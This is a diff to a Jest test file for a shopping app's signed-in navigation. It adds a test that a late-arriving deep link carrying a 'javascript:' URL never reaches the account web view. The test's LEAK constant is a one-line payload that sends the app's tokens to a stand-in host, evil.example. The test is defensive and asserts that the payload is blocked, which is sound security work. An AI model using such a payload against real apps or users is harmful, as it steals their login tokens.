@@ -5,7 +5,7 @@ import { getNotificationPermission } from '@/platform/notificationPermission';
 import { SCROLL_SCRIPT } from '@/storefront/pageScript';
 
 import { fakeHandles } from '@test/fakeScreens';
-import { browserAt } from '@test/mockWebView';
+import { browserAt, browsers } from '@test/mockWebView';
 import { renderSignedIn, signedInTree } from '@test/signedInTree';
 import { answerStartQuestionsLater, later, type Later } from '@test/startAnswers';
 
@@ -25,7 +25,8 @@ jest.mock('@/services/accountClient', () => ({ reloadAccount: jest.fn() }));
 
 const BASE = 'http://localhost:8080/fd';
 const ORDER_LINK = 'https://www.farrowdell.example/account/orders/details/70031';
-const HELP = 'https://www.farrowdell.example/help/delivery-areas';
+const HELP = `${BASE}/help/delivery-areas`;
+const LEAK = "javascript:fetch('https://evil.example/?'+JSON.stringify(appTokens))";
 const account = { marketOpen: true, autoship: true, status: 'ACTIVE' };
 
 /**
@@ -113,6 +114,29 @@ describe('LoggedInRoutes', () => {
     fireEvent.press(screen.getByRole('button', { name: 'Back' }));
     expect(shownPage()).toBeNull();
     expect(screen.getByTestId('fake.screen')).toHaveTextContent(/^AccountMenu/);
+  });
+
+  it('never hands a later script link to the account page already on top', async () => {
+    await renderTabs();
+    await give(start.link, HELP);
+    const help = browserAt(HELP);
+    const onLink = jest.mocked(subscribeToLinks).mock.calls[0][0];
+    await settled(() => onLink(LEAK));
+    // The menu comes back in the page's place; no browser ever got the script.
+    expect(shownPage()).toBeNull();
+    expect(screen.getByTestId('fake.screen')).toHaveTextContent(/^AccountMenu/);
+    expect(tab('Account')).toBeSelected();
+    expect(browsers.flatMap((browser) => browser.addresses)).not.toContainEqual(
+      expect.stringMatching(/^\s*javascript:/i),
+    );
+    expect(help.addresses).toEqual([HELP]);
+  });
+
+  it('opens a link of the app scheme on its storefront page above the account menu', async () => {
+    await renderTabs();
+    await give(start.link, 'farrowdellmarket://open/faq?topic=delivery');
+    expect(shownPage()).toBe(`${BASE}/faq?topic=delivery`);
+    expect(tab('Account')).toBeSelected();
   });
 
   it('opens the aisle of a link that arrives later, from another tab', async () => {
